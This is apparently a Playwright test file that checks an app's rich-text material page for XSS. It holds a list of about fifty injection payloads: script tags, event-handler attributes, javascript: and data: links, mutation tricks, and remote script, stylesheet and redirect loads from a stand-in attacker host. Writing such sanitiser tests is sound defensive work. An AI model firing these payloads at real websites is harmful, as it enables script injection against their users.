/*
 * Feeds HTML fragments that try to run script, load remote code or navigate into the rich text of
 * a material page, and checks that none of it happens. watch must be set up before openTextCard,
 * so that effects during the first rendering are recorded too; poke then triggers handlers that
 * wait for a tap, hover or focus. The recorded lists are compared only after a short pause, since
 * image errors and refreshes arrive late. The last test covers the links that do work: https opens
 * a window of its own, http does nothing.
 */
import type { Page } from '@playwright/test'
import { expect, loginByApi, openApp, seedStorage, test } from './support'

/** A host of the attacker's: anything the app asks of it is counted, and its scripts would alert. */
const HOSTILE = 'https://xss.invalid'

// Standard XSS vectors: scripts, handlers, dangerous addresses, mutation tricks, remote code and
// styles. Each would call alert(), load from the hostile host, open a window or navigate if it ran.
const vectors: [string, string][] = [
  ['script element', '<script>alert(1)</script>'],
  ['remote script', `<script src="${HOSTILE}/x.js"></script>`],
  ['broken-up script tag', '<scr<script>ipt>alert(1)</scr</script>ipt>'],
  ['script after a broken attribute', '<img """><script>alert(1)</script>">'],
  ['img onerror', '<img src=x onerror=alert(1)>'],
  ['img onerror, entity-encoded', '<img src=x onerror=&#97;lert(1)>'],
  ['img onerror, escaped name', `<img src="x:gif" onerror="window['al\\u0065rt'](1)">`],
  ['svg onload', '<svg onload=alert(1)>'],
  ['script inside svg', '<svg><script>alert(1)</script></svg>'],
  ['svg animate onbegin', '<svg><animate onbegin=alert(1) attributeName=x dur=1s></svg>'],
  [
    'svg link to javascript:',
    '<svg><a xlink:href="javascript:alert(1)"><text x="9" y="9">x</text></a></svg>',
  ],
  ['body onload', '<body onload=alert(1)>'],
  ['iframe javascript:', '<iframe src="javascript:alert(1)"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['object data', '<object data="javascript:alert(1)"></object>'],
  ['embed src', '<embed src="javascript:alert(1)">'],
  ['link javascript:', '<a href="javascript:alert(1)">x</a>'],
  ['link JaVaScRiPt:', '<a href="JaVaScRiPt:alert(1)">x</a>'],
  ['link entity-encoded javascript:', '<a href="&#106;avascript:alert(1)">x</a>'],
  ['link javascript: split by a tab', '<a href="java&#x09;script:alert(1)">x</a>'],
  ['link javascript: after a space', '<a href=" javascript:alert(1)">x</a>'],
  ['link data: HTML', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
  ['link vbscript:', '<a href="vbscript:msgbox(1)">x</a>'],
  ['link http: with target _self', `<a href="http://xss.invalid/" target="_self">x</a>`],
  ['math link', '<math href="javascript:alert(1)">x</math>'],
  ['math style mutation', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ['comment mutation', '<!-- --!><img src=x onerror=alert(1)> -->'],
  ['CDATA', '<![CDATA[<script>alert(1)</script>]]>'],
  ['template content', '<template><script>alert(1)</script></template><div>t</div>'],
  ['form button formaction', '<form><button formaction="javascript:alert(1)">x</button></form>'],
  ['input autofocus onfocus', '<input autofocus onfocus=alert(1)>'],
  ['select autofocus onfocus', '<select autofocus onfocus=alert(1)></select>'],
  ['textarea autofocus onfocus', '<textarea autofocus onfocus=alert(1)></textarea>'],
  ['details ontoggle', '<details open ontoggle=alert(1)><summary>s</summary></details>'],
  ['video source onerror', '<video><source onerror=alert(1)></video>'],
  ['audio onerror', '<audio src=x onerror=alert(1)></audio>'],
  ['marquee onstart', '<marquee onstart=alert(1)>x</marquee>'],
  ['tap handler', '<div onclick="alert(1)">tap</div>'],
  ['hover handler', '<p onmouseover="alert(1)">hover</p>'],
  ['table background javascript:', '<table background="javascript:alert(1)"><tr><td>x</td></tr></table>'],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=${HOSTILE}/">`],
  ['base address', `<base href="${HOSTILE}/"><a href="x">x</a>`],
  ['remote stylesheet', `<link rel="stylesheet" href="${HOSTILE}/x.css">`],
  ['style import', `<style>@import '${HOSTILE}/x.css';</style>`],
  ['style url', `<div style="background:url(${HOSTILE}/x.png)">x</div>`],
  ['window.open handler', `<img src=x onerror="window.open('${HOSTILE}/')">`],
  ['location handler', `<img src=x onerror="location='${HOSTILE}/'">`],
]

interface Watch {
  dialogs: string[]
  windows: string[]
  navigations: string[]
  hostileLoads: string[]
}

/** Counts what a running vector would do: dialogs, windows, navigations and loads from the hostile host. */
async function watch(page: Page): Promise<Watch> {
  const seen: Watch = { dialogs: [], windows: [], navigations: [], hostileLoads: [] }
  page.on('dialog', (dialog) => {
    seen.dialogs.push(dialog.message())
    // Once a dialog listener is present, Playwright no longer closes dialogs itself, and an open
    // alert would block the page and hang the test.
    void dialog.dismiss()
  })
  // Listens on the context, because a window opened by the app is a page of its own. The test's
  // page exists already and is not counted.
  page.context().on('page', (opened) => seen.windows.push(opened.url()))
  // Routed for the whole context, so requests from newly opened windows are caught as well.
  await page.context().route(`${HOSTILE}/**`, (route) => {
    seen.hostileLoads.push(`${route.request().resourceType()} ${route.request().url()}`)
    // The reply is itself a script that alerts, so a remote script that got through would show up
    // among the dialogs as well as the loads.
    return route.fulfill({ status: 200, contentType: 'text/javascript', body: 'alert("loaded")' })
  })
  // Fires for every frame, and also for the app's own opening, so the list is not empty by the
  // time a fragment is shown.
  page.on('framenavigated', (frame) => seen.navigations.push(frame.url()))
  return seen
}

/** Opens a text card whose content is `html`, as the material page shows it. */
async function openTextCard(page: Page, html: string): Promise<void> {
  await loginByApi(page)
  // The content is JSON inside JSON: context is a string of its own within the stored material.
  // Encoding twice lets quotes and angle brackets of a fragment arrive unchanged.
  const material = { id: 9022, type: 22, title: 'text', context: JSON.stringify({ pureTextContent: html }) }
  await seedStorage(page, { agree: '1', materialStore: JSON.stringify({ materials: material }) })
  await openApp(page, '/pages/material/materialPage')
  // Attached rather than visible: a fragment that is stripped down to nothing may leave an element
  // without size, which Playwright counts as hidden.
  await expect(page.locator('.ion-page:not(.ion-page-hidden) .rich-text')).toBeAttached()
}

/** Taps, hovers and focuses everything in the rich text, the way a curious learner might. */
async function poke(page: Page): Promise<void> {
  await page.locator('.ion-page:not(.ion-page-hidden) .rich-text').evaluate((root) => {
    // querySelectorAll returns a fixed list, so the walk stays stable even if an event changes the
    // content.
    for (const element of root.querySelectorAll('*')) {
      for (const type of ['mouseover', 'click']) {
        // The events bubble and can be cancelled like real ones, so a click handler of the app
        // further up the tree gets its chance to stop a link.
        element.dispatchEvent(new MouseEvent(type, { bubbles: true, cancelable: true }))
      }
      // SVG and MathML elements are not HTMLElements and are passed over here.
      if (element instanceof HTMLElement) element.focus()
    }
  })
}

// The material page opens directly on the Android profile only (an iPhone launch lands on the home page).
test.skip(
  ({ userAgent }) => userAgent?.includes('iPhone') === true,
  'the material page opens directly on Android only',
)

// One test for each vector, with a page of its own: a failure names the fragment, and no fragment
// can disturb the next.
for (const [name, html] of vectors) {
  test(`rich text runs nothing of a hostile fragment: ${name}`, async ({ page }) => {
    const seen = await watch(page)
    await openTextCard(page, html)
    // Marks how many navigations opening the card took. If 2 were recorded, slice(2) below leaves
    // just those that came after.
    const navigationsAtRest = seen.navigations.length
    const address = page.url()
    await poke(page)
    // Failed image loads, timers and refreshes get their moment.
    await page.waitForTimeout(300)
    expect(seen.dialogs).toEqual([])
    expect(seen.windows).toEqual([])
    // Image requests are let through, since fetching a picture runs nothing. A "script",
    // "stylesheet" or "document" entry would stay in the list and fail the test.
    expect(seen.hostileLoads.filter((load) => !load.startsWith('image '))).toEqual([])
    expect(seen.navigations.slice(navigationsAtRest)).toEqual([])
    expect(page.url()).toBe(address)
  })
}

test('a tapped https link opens outside the app, an http link does nothing, and the app stays put', async ({
  page,
}) => {
  const seen = await watch(page)
  await openTextCard(
    page,
    `<p><a href="${HOSTILE}/outside">外部链接</a> <a href="http://xss.invalid/plain">普通链接</a></p>`,
  )
  const address = page.url()

  // The http link goes first, while no window has been opened, so the single window counted at the
  // end belongs to the https link.
  await page.getByRole('link', { name: '普通链接' }).click()
  await page.waitForTimeout(300)
  expect(seen.windows).toEqual([])

  // The wait starts before the click, because the window could otherwise open before anyone
  // listens.
  const outside = page.context().waitForEvent('page')
  await page.getByRole('link', { name: '外部链接' }).click()
  const opened = await outside
  // The address is read after loading, as a new window may start out blank. The route set up in
  // watch answers the request, so no real host is needed.
  await opened.waitForLoadState()
  expect(opened.url()).toBe(`${HOSTILE}/outside`)
  expect(seen.windows).toHaveLength(1)
  expect(page.url()).toBe(address)
  await expect(page.getByRole('link', { name: '外部链接' })).toBeVisible()
})
